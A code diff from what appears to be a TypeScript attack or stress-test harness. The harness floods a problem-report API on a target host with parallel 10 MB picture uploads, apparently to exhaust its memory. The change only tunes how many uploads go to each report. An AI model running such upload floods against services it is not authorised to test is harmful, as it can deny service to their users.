@@ -6,6 +6,8 @@ import { apiToken, call, createReport, inParallel, registerDevice, token } from 
 import { HOST, memoryOf } from './target';
 
 const MAX_PICTURE_BYTES = 10 * 1024 * 1024;
+// Two of the largest pictures fit in the bytes a report may hold.
+const PER_REPORT = 2;
 const PNG = Buffer.from('89504e470d0a1a0a0000000d49484452', 'hex');
 
 export interface UploadResult {
@@ -24,7 +26,7 @@ export async function parallelUploads(
 ): Promise<UploadResult> {
   const agent = new Agent({ keepAlive: false });
   const reports = await Promise.all(
-    Array.from({ length: Math.ceil(count / 5) }, () => createReport(agent, port)),
+    Array.from({ length: Math.ceil(count / PER_REPORT) }, () => createReport(agent, port)),
   );
   const boundary = 'attack-boundary';
   const head = Buffer.from(
@@ -48,7 +50,7 @@ export async function parallelUploads(
               host: HOST,
               port,
               method: 'POST',
-              path: `/en/api/main/problem-report/${reports[Math.floor(i / 5)]}/picture/create/`,
+              path: `/en/api/main/problem-report/${reports[Math.floor(i / PER_REPORT)]}/picture/create/`,
               agent,
               headers: {
                 'content-type': `multipart/form-data; boundary=${boundary}`,
